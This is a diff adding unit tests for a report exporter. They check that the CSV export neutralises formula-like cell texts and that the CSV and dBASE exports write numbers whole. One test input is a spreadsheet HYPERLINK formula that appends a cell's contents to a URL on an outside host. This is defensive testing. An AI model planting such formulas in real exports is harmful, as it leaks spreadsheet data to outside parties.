@@ -175,4 +175,71 @@ TEST(ExportEdgeCases, PackagesAreNotWrittenThroughALinkPlantedBesideThem)
     }
 }
 
+QByteArray ReadAll(const QString &path)
+{
+    QFile file(path);
+    EXPECT_TRUE(file.open(QIODevice::ReadOnly)) << path.toStdString();
+    return file.readAll();
+}
+
+// One text a row, each down the page, with its value when it shows one.
+rpt::PreparedReport OneColumn(const QList<std::pair<QString, QVariant>> &cells)
+{
+    QList<rpt::PreparedItem> items;
+    for (qsizetype i = 0; i < cells.size(); ++i)
+        items.append(hand::Text(40, 40 + 20 * double(i), cells[i].first, cells[i].second));
+    rpt::PreparedReport report;
+    report.pages = {hand::Page(items)};
+    return report;
+}
+
+// Texts a spreadsheet would run as formulas open as text (an apostrophe before them, in
+// quotes); numbers, negative ones too, stay numbers, written whole.
+TEST(ExportEdgeCases, CsvWritesFormulaLikeTextsAsTextAndNumbersWhole)
+{
+    const struct
+    {
+        QString text;
+        QVariant value;
+        QByteArray line;
+    } cases[] = {
+        {QStringLiteral("=HYPERLINK(\"http://x.vn/?\"&A1,\"Bấm vào\")"), {}, "\"'=HYPERLINK(\"\"http://x.vn/?\"\"&A1,\"\"Bấm vào\"\")\""},
+        {QStringLiteral("+1+2"), {}, "\"'+1+2\""},
+        {QStringLiteral("-2+3"), {}, "\"'-2+3\""},
+        {QStringLiteral("@SUM(A1:A9)"), {}, "\"'@SUM(A1:A9)\""},
+        {QStringLiteral("\t=1"), {}, "\"'\t=1\""},
+        {QStringLiteral("Ống =1"), {}, "Ống =1"},
+        {QStringLiteral("-5"), {}, "-5"},                                 // a text that is a number reads as one
+        {QStringLiteral("-1.500"), QVariant(-1500.0), "-1500"},           // a number cell
+        {QStringLiteral("12.345.678"), QVariant(12345678.0), "12345678"}, // never 1.23457e+07
+        {QStringLiteral("123.456.789.012"), QVariant(qlonglong(123456789012)), "123456789012"},
+    };
+    QList<std::pair<QString, QVariant>> cells;
+    for (const auto &c : cases)
+        cells.append({c.text, c.value});
+    QTemporaryDir dir;
+    const QString path = dir.filePath(QStringLiteral("so.csv"));
+    rpt::FindExportFormat(QStringLiteral("csv"))->write(OneColumn(cells), path, QString());
+    const QList<QByteArray> lines = ReadAll(path).mid(3).split('\n');   // after the byte-order mark
+    ASSERT_GE(lines.size(), qsizetype(std::size(cases)));
+    for (qsizetype i = 0; i < qsizetype(std::size(cases)); ++i)
+        EXPECT_EQ(lines[i], cases[i].line + "\r") << cases[i].text.toStdString();
+}
+
+// A column of numbers is a numeric field of dBASE: each written whole, as its digits.
+TEST(ExportEdgeCases, DbfWritesNumbersWhole)
+{
+    QTemporaryDir dir;
+    const QString path = dir.filePath(QStringLiteral("so.dbf"));
+    rpt::FindExportFormat(QStringLiteral("dbf"))
+        ->write(OneColumn({{QStringLiteral("12.345.678"), 12345678.0}, {QStringLiteral("-1.500"), -1500.0},
+                           {QStringLiteral("123.456.789.012"), 123456789012.0}}),
+                path, QString());
+    const QByteArray bytes = ReadAll(path);
+    EXPECT_EQ(bytes[32 + 11], 'N');   // the field's type in its descriptor, which starts at byte 32
+    for (const QByteArray number : {QByteArray(" 12345678"), QByteArray(" -1500"), QByteArray(" 123456789012")})
+        EXPECT_TRUE(bytes.contains(number)) << number.toStdString();
+    EXPECT_FALSE(bytes.contains("e+")) << bytes.toStdString();
+}
+
 } // namespace
